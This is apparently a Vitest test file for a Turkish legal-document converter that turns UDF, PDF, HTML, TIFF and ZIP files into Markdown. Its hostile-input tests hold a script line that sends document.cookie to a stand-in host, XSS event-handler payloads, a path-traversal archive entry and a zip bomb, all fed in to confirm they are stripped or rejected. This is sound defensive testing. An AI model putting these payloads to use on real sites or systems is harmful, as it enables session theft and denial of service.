import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  writeFileSync,
} from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { zipSync } from "fflate";
import { afterAll, describe, expect, it } from "vitest";
import { metinSayfalari, pdfYaz } from "../../sidecar/demo/pdf-yaz.ts";
import { tiffYaz } from "../../sidecar/demo/tiff-yaz.ts";
import { udfYaz } from "../../udf/index.ts";
import { elleZip, PNG } from "../../udf/test-ornek.ts";
import { geciciYazimAdiMi } from "../case-folder/goreli-yol.ts";
import { type DonusumSonucu, type MdAlanlari, manifestAlanlari, NEDENLER, runConversion } from "./index.ts";

// Small generated files of every form, converted for real in a scratch folder.

const kok = mkdtempSync(path.join(tmpdir(), "donusum-"));
afterAll(() => rmSync(kok, { recursive: true, force: true }));

let sayac = 0;
function dosya(ad: string, icerik: Uint8Array | string): { abs: string; rel: string; klasor: string } {
  const klasor = path.join(kok, String(++sayac));
  mkdirSync(path.join(klasor, "Evraklar"), { recursive: true });
  const rel = `Evraklar/${ad}`;
  const abs = path.join(klasor, rel);
  writeFileSync(abs, icerik);
  return { abs, rel, klasor };
}

const utf8 = (s: string) => new TextEncoder().encode(s);
const pdf = (...satirlar: string[][]) => pdfYaz({ sayfalar: satirlar.map((s) => ({ satirlar: s })) });
const udf = (...paragraflar: string[]) => udfYaz({ bloklar: paragraflar });
const tiff = () => tiffYaz({ genislik: 64, yukseklik: 80, r: () => 0.5 });

function md(abs: string): string {
  return readFileSync(`${abs}.md`, "utf8");
}

function geciciKaldiMi(klasor: string): boolean {
  return readdirSync(path.join(klasor, "Evraklar")).some(geciciYazimAdiMi);
}

describe("converting each form", () => {
  it.each([
    [
      "Karar.udf",
      udf("T.C. İSTANBUL 3. İŞ MAHKEMESİ", "Davanın KABULÜNE, 12.500,00 TL ödenmesine"),
      ["İŞ MAHKEMESİ", "KABULÜNE"],
    ],
    [
      "Rapor.pdf",
      pdf(["BİLİRKİŞİ RAPORU", "Şişli ığdır çöğüş"], ["İkinci sayfa"]),
      ["BİLİRKİŞİ RAPORU", "Şişli ığdır çöğüş", "İkinci sayfa"],
    ],
    [
      "Bildirim.html",
      utf8(
        '<html><head><meta charset="utf-8"><title>t</title></head><body><h2>Duruşma</h2><p>Gün: 12.03.2025</p></body></html>',
      ),
      ["## Duruşma", "Gün: 12.03.2025"],
    ],
    // A page of the Turkish Windows code page that declares nothing.
    [
      "Eski.htm",
      Uint8Array.from([0x3c, 0x70, 0x3e, 0xde, 0x45, 0xdd, 0x52, 0x3c, 0x2f, 0x70, 0x3e]),
      ["ŞEİR"],
    ],
    ["Not.txt", utf8("Öğle arası görüşme\r\nikinci satır"), ["Öğle arası görüşme\nikinci satır"]],
  ])("%s becomes its text beside it", async (ad, icerik, beklenen) => {
    const f = dosya(ad, icerik);
    const sonuc = await runConversion(f.abs, f.rel);
    expect(sonuc).toEqual({ relPath: f.rel, status: "ok", mdRelPath: `${f.rel}.md` });
    const metin = md(f.abs);
    for (const b of beklenen) expect(metin).toContain(b);
    expect(metin.endsWith("\n")).toBe(true);
    expect(geciciKaldiMi(f.klasor)).toBe(false);
  });

  it.each([
    ["Mazbata.tif", tiff(), NEDENLER.gorsel],
    ["Fotograf.png", PNG, NEDENLER.gorsel],
    ["Tarama.pdf", pdfYaz({ sayfalar: [{ tarama: true }, { tarama: true }] }), NEDENLER.taranmisPdf],
    ["Resimli.udf", udfYaz({ bloklar: [{ parcalar: [{ resim: PNG }] }] }), NEDENLER.udfGorsel],
    ["Dilekce.odt", utf8("PK"), NEDENLER.desteklenmiyor],
    ["Bilinmeyen.xyz", utf8("?"), NEDENLER.desteklenmiyor],
    ["Bos.html", utf8("<html><body><script>var a=1</script></body></html>"), NEDENLER.metinYok],
  ])("%s has no text to read: unsupported, never an error", async (ad, icerik, neden) => {
    const f = dosya(ad, icerik);
    expect(await runConversion(f.abs, f.rel)).toEqual({
      relPath: f.rel,
      status: "unsupported",
      reason: neden,
    });
    expect(existsSync(`${f.abs}.md`)).toBe(false);
  });

  it("converts the readable pages of a PDF with a broken page and names the page it skipped", async () => {
    const f = dosya(
      "Kismi.pdf",
      pdfYaz({ sayfalar: [{ satirlar: ["Birinci"] }, { bozuk: true }, { satirlar: ["Üçüncü"] }] }),
    );
    const sonuc = await runConversion(f.abs, f.rel);
    expect(sonuc).toMatchObject({ status: "ok", mdPartial: { skippedPages: [2] } });
    expect(md(f.abs)).toBe("Birinci\n\n[Sayfa 2: okunamadı]\n\nÜçüncü\n");
  });

  it("replaces an older text of the same document whole", async () => {
    const f = dosya("Tekrar.udf", udf("yeni metin"));
    writeFileSync(`${f.abs}.md`, "eski metin ".repeat(1000));
    await runConversion(f.abs, f.rel);
    expect(md(f.abs)).toBe("yeni metin\n");
  });
});

describe("failures carry their reason", () => {
  const giris = '<!DOCTYPE html><html><body><form action="/giris">Kullanıcı girişi</form></body></html>';
  it.each([
    ["a web page saved as PDF", "Evrak.pdf", utf8(giris), NEDENLER.pdfDegil],
    ["a PDF cut after its header", "Yarim.pdf", utf8("%PDF-1.4\n1 0 obj\n<< /Type /Cat"), NEDENLER.pdfDegil],
    [
      "every page of a PDF broken",
      "Bozuk.pdf",
      pdfYaz({ sayfalar: [{ bozuk: true }] }),
      NEDENLER.pdfSayfalari,
    ],
    ["a UDF that is no zip", "Bozuk.udf", utf8("bu bir UDF değil"), "UDF okunamadı"],
    ["a TIFF that is a PNG", "Sahte.tif", PNG, NEDENLER.gorselBozuk],
  ])("%s is a permanent error", async (_ad, ad, icerik, neden) => {
    const f = dosya(ad, icerik);
    const sonuc = await runConversion(f.abs, f.rel);
    expect(sonuc).toMatchObject({ relPath: f.rel, status: "error", permanent: true });
    expect(sonuc.reason).toContain(neden);
    expect(sonuc.mdRelPath).toBeUndefined();
    expect(existsSync(`${f.abs}.md`)).toBe(false);
  });

  it("a file that is gone or is a folder fails as one that may read later", async () => {
    const yok = path.join(kok, "yok", "Evrak.pdf");
    expect(await runConversion(yok, "Evrak.pdf")).toEqual({
      relPath: "Evrak.pdf",
      status: "error",
      reason: `${NEDENLER.okunamadi} (ENOENT)`,
      permanent: false,
    });
    const klasor = path.join(kok, "klasor.pdf");
    mkdirSync(klasor);
    expect(await runConversion(klasor, "klasor.pdf")).toMatchObject({ status: "error", permanent: false });
  });

  it("a text that cannot be written is an error, not a conversion", async () => {
    const f = dosya("Yazilamaz.udf", udf("metin"));
    // A folder in the text's place cannot be replaced by a file.
    mkdirSync(`${f.abs}.md`);
    const sonuc = await runConversion(f.abs, f.rel);
    expect(sonuc).toMatchObject({ status: "error", permanent: false });
    expect(sonuc.reason).toMatch(new RegExp(`^${NEDENLER.yazilamadi}`));
  });

  it.each([
    ["a relative path", "Evraklar/a.pdf", "Evraklar/a.pdf"],
    ["no relative name", path.join(kok, "a.pdf"), ""],
  ])("refuses %s", async (_ad, abs, rel) => {
    expect(await runConversion(abs, rel)).toMatchObject({ status: "error", reason: NEDENLER.gecersizIstek });
  });
});

describe("hostile input", () => {
  it("carries only the text of an HTML page: no script, style, handler, hidden part or link target", async () => {
    const f = dosya(
      "Kotu.html",
      utf8(
        [
          "<html><head><title>Başlık</title><style>body{display:none}</style>",
          "<script>fetch('https://kotu.example/'+document.cookie)</script></head><body>",
          '<img src="x" onerror="alert(1)"><p onclick="alert(2)">Görünen metin</p>',
          "<p>Yazı içinde &lt;script&gt;alert(3)&lt;/script&gt; geçer</p>",
          '<div hidden>gizli</div><span style="display: none">saklı</span>',
          '<a href="javascript:alert(4)">bağlantı metni</a>',
          '<iframe src="https://kotu.example"></iframe><object data="x.swf">nesne</object>',
          "<noscript>betik yok</noscript><template><p>şablon</p></template>",
          "<svg><text>svg metni</text><script>alert(5)</script></svg>",
          "</body></html>",
        ].join(""),
      ),
    );
    expect((await runConversion(f.abs, f.rel)).status).toBe("ok");
    const metin = md(f.abs);
    expect(metin).toContain("Görünen metin");
    expect(metin).toContain("bağlantı metni");
    // Text that looks like a tag stays text: escaped, so a Markdown viewer never makes it markup.
    expect(metin).toContain("Yazı içinde \\<script>alert(3)\\</script> geçer");
    for (const yok of [
      "fetch(",
      "cookie",
      "onerror",
      "onclick",
      "alert(1)",
      "alert(2)",
      "javascript:",
      "gizli",
      "saklı",
      "display",
      "nesne",
      "betik yok",
      "şablon",
      "svg metni",
      "kotu.example",
      "Başlık",
    ]) {
      expect(metin).not.toContain(yok);
    }
    expect(metin).not.toMatch(/(?<!\\)<[a-z/!?]/i);
  });

  it("escapes tag-like text found in any document", async () => {
    const f = dosya("Etiket.pdf", pdf(["<img src=x onerror=alert(1)> ve <b>kalın</b>"]));
    await runConversion(f.abs, f.rel);
    expect(md(f.abs)).toBe("\\<img src=x onerror=alert(1)> ve \\<b>kalın\\</b>\n");
  });

  it("refuses an archive whose member would point outside, and a zip that lies about its size", async () => {
    const kacak = dosya("Kacak.zip", elleZip([{ ad: "../../disari.txt", veri: utf8("x") }]));
    expect(await runConversion(kacak.abs, kacak.rel)).toMatchObject({ status: "error", permanent: true });
    expect(existsSync(path.join(kacak.klasor, "..", "disari.txt"))).toBe(false);

    // Claims a few bytes, inflates to far more than the archive budget.
    const bomba = dosya(
      "Bomba.zip",
      elleZip([{ ad: "a.txt", veri: new Uint8Array(130 * 1024 * 1024), iddia: 10 }]),
    );
    const sonuc = await runConversion(bomba.abs, bomba.rel);
    expect(sonuc.status).toBe("error");
    expect(sonuc.archiveMembers?.[0]).toMatchObject({ name: "a.txt", mdStatus: "error" });
  });
});

describe("archives", () => {
  it("converts the members into one text, each member with its own outcome", async () => {
    const f = dosya(
      "Ekler.zip",
      zipSync({
        "Ek-1 Sözleşme.pdf": pdfYaz({ sayfalar: [...metinSayfalari(["Sözleşme metni"]), { bozuk: true }] }),
        "Ek-2 Fotoğraf.tif": tiff(),
        "Ek-3 Fatura.udf": udf("Fatura tutarı"),
        "Ek-4 Bozuk.pdf": utf8("değil"),
        "iç/Arşiv.zip": zipSync({ "a.txt": utf8("a") }),
        "klasor/": new Uint8Array(0),
      }),
    );
    const sonuc = await runConversion(f.abs, f.rel);
    const mdRelPath = `${f.rel}.md`;
    expect(sonuc).toMatchObject({ relPath: f.rel, status: "ok", mdRelPath });
    expect(sonuc.archiveMembers).toEqual([
      { name: "Ek-1 Sözleşme.pdf", mdStatus: "ok", mdPath: mdRelPath, mdPartial: { skippedPages: [2] } },
      { name: "Ek-2 Fotoğraf.tif", mdStatus: "unsupported" },
      { name: "Ek-3 Fatura.udf", mdStatus: "ok", mdPath: mdRelPath },
      { name: "Ek-4 Bozuk.pdf", mdStatus: "error", mdError: { reason: NEDENLER.pdfDegil, permanent: true } },
      { name: "iç/Arşiv.zip", mdStatus: "unsupported" },
    ]);
    const metin = md(f.abs);
    expect(metin).toContain("## Ek-1 Sözleşme.pdf\n\nSözleşme metni");
    expect(metin).toContain("## Ek-3 Fatura.udf\n\nFatura tutarı");
    expect(metin).not.toContain("Ek-2");
  });

  it("an archive of pictures only is image-only, not failed", async () => {
    const f = dosya("Fotograflar.zip", zipSync({ "1.tif": tiff(), "2.png": PNG }));
    expect(await runConversion(f.abs, f.rel)).toMatchObject({
      status: "unsupported",
      reason: NEDENLER.gorsel,
    });
  });
});

describe("manifest fields of an outcome", () => {
  const baglam = { at: "2025-03-10T10:00:00.000Z", attempts: 2, lastAction: "yeniden_cevir" };
  it.each<[DonusumSonucu, MdAlanlari]>([
    [
      { relPath: "a.pdf", status: "ok", mdRelPath: "a.pdf.md", mdPartial: { skippedPages: [3] } },
      { mdStatus: "ok", mdPath: "a.pdf.md", mdPartial: { skippedPages: [3] }, mdError: undefined },
    ],
    [
      { relPath: "a.pdf", status: "error", reason: "dosya PDF değil ya da bozuk", permanent: true },
      {
        mdStatus: "error",
        mdPath: undefined,
        mdPartial: undefined,
        mdError: {
          reason: "dosya PDF değil ya da bozuk",
          at: baglam.at,
          attempts: 2,
          permanent: true,
          lastAction: "yeniden_cevir",
        },
      },
    ],
    [
      { relPath: "a.tif", status: "unsupported", reason: NEDENLER.gorsel },
      { mdStatus: "unsupported", mdPath: undefined, mdPartial: undefined, mdError: undefined },
    ],
  ])("%j", (sonuc, alanlar) => {
    expect(manifestAlanlari(sonuc, baglam)).toEqual(alanlar);
  });
});
